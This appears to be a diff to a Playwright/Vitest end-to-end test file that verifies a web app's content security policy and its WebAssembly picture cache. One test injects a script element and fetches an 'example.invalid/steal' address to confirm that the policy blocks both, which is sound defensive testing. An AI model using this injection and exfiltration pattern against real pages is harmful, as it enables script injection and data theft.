@@ -1,11 +1,19 @@
 import { mkdirSync } from 'node:fs';
-import type { Browser } from 'playwright-core';
+import type { Browser, Response } from 'playwright-core';
 import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
+import { watchPage } from './appSession';
 import { launchBrowser } from './browser';
 import { onScreen } from './onScreen';
+import { guestStore, openShippedApp, reachedRoute } from './shippedApp';
 
 const sandboxUrl = inject('sandboxUrl');
 const browserPath = inject('browserPath');
+
+/** The policy index.html carries; tried through start-up, sign-up, registration and the picture cache. */
+const POLICY =
+  "default-src 'self'; script-src 'self' 'wasm-unsafe-eval'; style-src 'self' 'unsafe-inline'; " +
+  "img-src 'self' https: data: blob:; connect-src 'self' https:; frame-src 'self' https:; object-src 'none'; " +
+  "base-uri 'none'";
 
 describe.skipIf(!sandboxUrl)('app frame', () => {
   let browser: Browser;
@@ -19,7 +27,7 @@ describe.skipIf(!sandboxUrl)('app frame', () => {
   it('opening the origin shows the first route, without an uncaught error', async () => {
     const page = await browser.newPage({ viewport: { width: 390, height: 844 } });
     const errors: string[] = [];
-    page.on('pageerror', (error) => errors.push(error.message));
+    await watchPage(page, errors);
 
     await page.goto(sandboxUrl);
     const routeName = page.locator('[data-testid="splash-screen"]').first();
@@ -35,5 +43,54 @@ describe.skipIf(!sandboxUrl)('app frame', () => {
     }
     expect(errors).toEqual([]);
     await page.close();
+  });
+
+  it('the page carries its content security policy, and a breach of it fails a test', async () => {
+    const { page, errors, close } = await openShippedApp(browser, sandboxUrl);
+    try {
+      expect(await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')).toBe(
+        POLICY,
+      );
+      expect(errors).toEqual([]);
+      // What the policy is there to stop: a script written into the page, and a call to another origin over http.
+      await page.evaluate(() => {
+        const script = document.createElement('script');
+        script.textContent = 'window.__injected = true';
+        document.body.appendChild(script);
+        void fetch('http://example.invalid/steal').catch(() => undefined);
+      });
+      await expect.poll(() => errors.length).toBeGreaterThanOrEqual(2);
+      expect(errors.join('\n')).toMatch(/script-src/);
+      expect(errors.join('\n')).toMatch(/connect-src/);
+      expect(await page.evaluate(() => (window as { __injected?: boolean }).__injected)).toBeUndefined();
+    } finally {
+      await close();
+    }
+  });
+
+  it('the picture cache compiles its WebAssembly under the policy and keeps its index', async () => {
+    const wasm: Response[] = [];
+    const { page, errors, close } = await openShippedApp(browser, sandboxUrl, {
+      store: guestStore('en'),
+    });
+    page.on('response', (response) => {
+      if (response.url().endsWith('.wasm')) wasm.push(response);
+    });
+    try {
+      await reachedRoute(page, '/home_landing');
+      // The menu tab shows the market and country pictures, which go through the cache.
+      await page.getByRole('navigation').getByRole('button', { name: 'Menu' }).click();
+      await expect.poll(() => wasm.length, { timeout: 20_000 }).toBeGreaterThan(0);
+      expect(wasm[0].headers()['content-type']).toBe('application/wasm');
+      // The index went to the page's store, not to memory: the module was compiled and ran.
+      await expect
+        .poll(() => page.evaluate(() => Object.keys(localStorage).some((key) => key.startsWith('kvvfs-'))), {
+          timeout: 20_000,
+        })
+        .toBe(true);
+      expect(errors).toEqual([]);
+    } finally {
+      await close();
+    }
   });
 });
